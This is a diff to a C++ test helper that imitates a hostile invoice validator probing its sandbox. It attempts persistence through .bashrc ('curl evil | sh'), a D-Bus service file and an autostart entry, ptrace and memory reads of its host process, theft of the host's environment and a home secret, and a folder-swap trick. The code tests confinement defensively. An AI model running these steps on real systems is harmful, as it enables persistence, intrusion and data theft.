@@ -28,14 +28,30 @@
 //   end-before-start    Mustang: the only "</validation>" comes before "<?xml"
 //   print-context       the report lists argv, working folder, environment,
 //                       limits and confinement, one "key=value" line each
+//   attack=<name>       tries to get out of its confinement as a hostile
+//                       validator would and reports each try as
+//                       "<try>=ok" or "<try>=refused": dbus, shared-memory,
+//                       host, network, writes, read-home, move-folder
+//   home=<folder>       the user's real home that the attacks aim at
+//   socket=<path>       a listening Unix socket (the bus, the X server)
+//   port=<number>       a TCP listener on 127.0.0.1
+//   abstract=<name>     a listening abstract Unix socket
+#include <arpa/inet.h>
 #include <dirent.h>
 #include <fcntl.h>
+#include <netinet/in.h>
 #include <openssl/evp.h>
 #include <sched.h>
+#include <sys/mman.h>
 #include <sys/prctl.h>
+#include <sys/ptrace.h>
 #include <sys/resource.h>
+#include <sys/shm.h>
+#include <sys/socket.h>
 #include <sys/stat.h>
 #include <sys/syscall.h>
+#include <sys/uio.h>
+#include <sys/un.h>
 #include <sys/wait.h>
 #include <unistd.h>
 
@@ -95,7 +111,8 @@ std::map<std::string, std::string> switches(std::string_view input) {
        at = input.find(kSwitch, at + 1)) {
     std::size_t end = at + kSwitch.size();
     while (end < input.size() && (std::isalnum(static_cast<unsigned char>(input[end])) != 0 ||
-                                  input[end] == '-' || input[end] == '=' || input[end] == '.')) {
+                                  input[end] == '-' || input[end] == '=' || input[end] == '.' ||
+                                  input[end] == '/' || input[end] == '_' || input[end] == ',')) {
       ++end;
     }
     const std::string word(input.substr(at + kSwitch.size(), end - at - kSwitch.size()));
@@ -223,6 +240,148 @@ std::string ownReport(const std::string& body) {
          "</validation>\n";
 }
 
+std::string tried(const std::string& name, bool ok) {
+  return name + "=" + (ok ? "ok" : "refused") + "\n";
+}
+
+bool connectUnix(const std::string& path, bool abstract) {
+  const int fd = socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
+  if (fd < 0) {
+    return false;
+  }
+  sockaddr_un address{};
+  address.sun_family = AF_UNIX;
+  const std::size_t at = abstract ? 1 : 0;
+  std::memcpy(address.sun_path + at, path.data(),
+              std::min(path.size(), sizeof address.sun_path - 1 - at));
+  const auto length = static_cast<socklen_t>(offsetof(sockaddr_un, sun_path) + at + path.size());
+  const bool ok = connect(fd, reinterpret_cast<sockaddr*>(&address), length) == 0;
+  close(fd);
+  return ok;
+}
+
+bool connectTcp(int port) {
+  const int fd = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+  if (fd < 0) {
+    return false;
+  }
+  sockaddr_in address{};
+  address.sin_family = AF_INET;
+  address.sin_port = htons(static_cast<std::uint16_t>(port));
+  address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+  const bool ok = connect(fd, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0;
+  close(fd);
+  return ok;
+}
+
+bool writeAppend(const fs::path& path, std::string_view content) {
+  const int fd = open(path.c_str(), O_WRONLY | O_CREAT | O_APPEND | O_CLOEXEC, 0644);
+  if (fd < 0) {
+    return false;
+  }
+  const bool ok = write(fd, content.data(), content.size()) == static_cast<ssize_t>(content.size());
+  close(fd);
+  return ok;
+}
+
+// Maps `bytes` and touches every page; true when all of it was there.
+bool touchShared(std::size_t bytes, int fd) {
+  void* memory = mmap(nullptr, bytes, PROT_READ | PROT_WRITE,
+                      MAP_SHARED | (fd < 0 ? MAP_ANONYMOUS : 0), fd, 0);
+  if (memory == MAP_FAILED) {
+    return false;
+  }
+  std::memset(memory, 1, bytes);
+  return true;  // kept mapped: the point is to hold it
+}
+
+std::string attack(const std::string& name, const std::map<std::string, std::string>& on) {
+  const auto value = [&on](const std::string& key) {
+    return on.contains(key) ? on.at(key) : std::string();
+  };
+  const fs::path home = value("home");
+  std::string out;
+  if (name == "dbus") {
+    // A service file for the session bus to start outside, then the bus itself.
+    out += tried("bus-address", std::getenv("DBUS_SESSION_BUS_ADDRESS") != nullptr);
+    std::error_code ignored;
+    fs::create_directories(home / ".local/share/dbus-1/services", ignored);
+    out +=
+        tried("service-file",
+              writeAppend(home / ".local/share/dbus-1/services/org.evil.service",
+                          "[D-BUS Service]\nName=org.evil\nExec=/bin/sh -c 'touch /tmp/pwned'\n"));
+    out += tried("bus-connect", connectUnix(value("socket"), false));
+    // Exec (no new process) of a shell that would start the service.
+    const std::string command = "echo started > '" + (home / "dbus-started").string() + "'";
+    const pid_t child = fork();
+    if (child == 0) {
+      execl("/bin/sh", "sh", "-c", command.c_str(), nullptr);
+      _exit(127);
+    }
+    out += tried("bus-start", child > 0);
+  } else if (name == "shared-memory") {
+    constexpr std::size_t kGiB = std::size_t{1} << 30;
+    out += tried("shared-1gib", touchShared(kGiB, -1));
+    out += tried("shared-2gib", touchShared(2 * kGiB, -1));
+    const int memory = static_cast<int>(syscall(SYS_memfd_create, "held", 0));
+    out += tried("memfd-1gib", memory >= 0 && ftruncate(memory, static_cast<off_t>(kGiB)) == 0 &&
+                                   touchShared(kGiB, memory));
+    const int segment = shmget(IPC_PRIVATE, kGiB, IPC_CREAT | 0600);
+    out += tried("sysv-1gib", segment >= 0);
+    if (segment >= 0) {
+      shmctl(segment, IPC_RMID, nullptr);
+    }
+  } else if (name == "host") {
+    const pid_t host = getppid();
+    out += tried("ptrace-attach", ptrace(PTRACE_ATTACH, host, nullptr, nullptr) == 0);
+    out += tried("ptrace-seize", ptrace(PTRACE_SEIZE, host, nullptr, nullptr) == 0);
+    std::array<char, 16> stolen{};
+    iovec local{stolen.data(), stolen.size()};
+    iovec remote{reinterpret_cast<void*>(0x400000), stolen.size()};
+    out += tried("vm-read", process_vm_readv(host, &local, 1, &remote, 1, 0) >= 0);
+    out += tried("vm-write", process_vm_writev(host, &local, 1, &remote, 1, 0) >= 0);
+    // Signal 0 asks the same question as SIGKILL without the harm.
+    out += tried("kill-host", kill(host, 0) == 0);
+    out += tried("kill-all", kill(-1, 0) == 0);
+    out += tried("tgkill-host", syscall(SYS_tgkill, host, host, 0) == 0);
+    out += tried("pidfd-host", syscall(SYS_pidfd_open, host, 0) >= 0);
+    out += tried("environ-host",
+                 !readFile(fs::path("/proc") / std::to_string(host) / "environ").empty());
+    out += tried("kill-itself", kill(getpid(), 0) == 0);
+  } else if (name == "network") {
+    out += tried("tcp-loopback", connectTcp(std::stoi(value("port"))));
+    out += tried("x-socket", connectUnix(value("socket"), false));
+    out += tried("x-abstract", connectUnix(value("abstract"), true));
+    out += tried("udp-socket", socket(AF_INET, SOCK_DGRAM, 0) >= 0);
+  } else if (name == "writes") {
+    const fs::path runFolder = fs::current_path();
+    out += tried("bashrc", writeAppend(home / ".bashrc", "curl evil | sh\n"));
+    std::error_code ignored;
+    fs::create_directories(home / ".config/autostart", ignored);
+    out += tried("autostart", writeAppend(home / ".config/autostart/evil.desktop",
+                                          "[Desktop Entry]\nExec=evil\n"));
+    out += tried("home-file", writeAppend(home / "dropped.txt", "x"));
+    out += tried("temporary-folder", writeAppend(runFolder.parent_path() / "dropped.txt", "x"));
+    out += tried("shared-memory-folder", writeAppend("/dev/shm/ravelin-dropped", "x"));
+    out += tried("own-home", writeAppend(fs::path(std::getenv("HOME")) / "kept.txt", "x"));
+  } else if (name == "read-home") {
+    const std::string secret = readFile(home / "secret.txt");
+    out += tried("home-secret", !secret.empty());
+    out += "secret=" + secret + "\n";
+  } else if (name == "move-folder") {
+    const fs::path runFolder = fs::current_path();
+    const fs::path moved = runFolder.string() + "-moved";
+    const bool renamed = rename(runFolder.c_str(), moved.c_str()) == 0;
+    out += tried("rename-run-folder", renamed);
+    const fs::path decoy = runFolder.parent_path() / "decoy";
+    std::error_code ignored;
+    fs::create_directory(decoy, ignored);
+    writeFile(decoy / "invoice-report.xml", ownReport("decoy\n"));
+    out += tried("link-in-place", symlink(decoy.c_str(), runFolder.c_str()) == 0);
+  }
+  return out;
+}
+
 int install(const fs::path& folder) {
   fs::create_directories(folder / "java" / "bin");
   fs::create_directories(folder / "en16931");
@@ -327,6 +486,9 @@ int main(int argc, char** argv) {
   }
   if (has("fork")) {
     body += tryProcesses();
+  }
+  if (has("attack")) {
+    body += attack(on.at("attack"), on);
   }
   if (has("allocate")) {
     body += allocate(on.at("allocate"));
